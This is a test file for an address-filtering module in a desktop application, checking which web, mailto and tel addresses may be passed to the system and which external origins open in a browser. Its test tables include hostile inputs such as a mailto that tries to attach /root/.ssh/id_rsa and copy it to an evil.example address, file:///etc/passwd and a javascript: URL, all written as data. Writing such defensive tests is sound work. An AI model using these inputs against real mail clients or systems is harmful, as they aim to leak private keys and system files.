/*
 * Checks which addresses may leave the application, in two tables. The first runs each text
 * through both httpAddress and contactAddress; the second asks openExternal whether it handed an
 * address on, with no browser started.
 */
import { describe, expect, it } from 'vitest';
import { contactAddress, httpAddress, openExternal } from './openExternal.ts';

describe('addresses handed to the system', () => {
  // Two nulls mean both refuse the text. A bare trailing ? is refused because href keeps it, while
  // %3F passes because it stays encoded and starts no query.
  it.each([
    ['https://example.com/a b?q=ż', 'https://example.com/a%20b?q=%C5%BC', null],
    ['HTTP://Example.com', 'http://example.com/', null],
    ['mailto:biuro@example.com', null, 'mailto:biuro@example.com'],
    ['tel:+48600100200', null, 'tel:+48600100200'],
    ['mailto:biuro?attach=/root/.ssh/id_rsa&cc=wyciek@evil.example&body=x@schronisko.pl', null, null],
    ['mailto:biuro@example.com?', null, null],
    ['mailto:biuro@example.com#x', null, null],
    ['tel:+48600100200?x=1', null, null],
    ['mailto:biuro%3Fattach=x%26cc=wyciek@evil.example', null, 'mailto:biuro%3Fattach=x%26cc=wyciek@evil.example'],
    ['sms:+48600100200', null, null],
    ['file:///etc/passwd', null, null],
    ['javascript:alert(1)', null, null],
    ['//example.com/x', null, null],
    ['biuro@example.com', null, null],
    ['nie adres', null, null],
    ['', null, null],
    [undefined, null, null],
  ])('%s', (text, web, contact) => {
    expect([httpAddress(text), contactAddress(text)]).toEqual([web, contact]);
  });
});

describe('opening in the system browser', () => {
  const own = 'http://127.0.0.1:41234';
  // Origins are compared after parsing: HTTP in capitals still matches own, but port 41235 or the
  // name localhost makes another origin.
  it.each([
    [`${own}/index.html#/detail/orders/5`, false],
    [`${own}/`, false],
    ['HTTP://127.0.0.1:41234/blank.html', false],
    ['http://127.0.0.1:41235/', true],
    ['http://localhost:41234/', true],
    ['https://inpost.pl/sledzenie-przesylek?number=1', true],
    ['file:///etc/passwd', false],
  ])('%s handed on: %s', (address, handed) => {
    // The opener does not exist; its failure reaches only an ignored callback, so the answer is
    // still true.
    expect(openExternal(address, '/nonexistent/opener', own)).toBe(handed);
  });
});
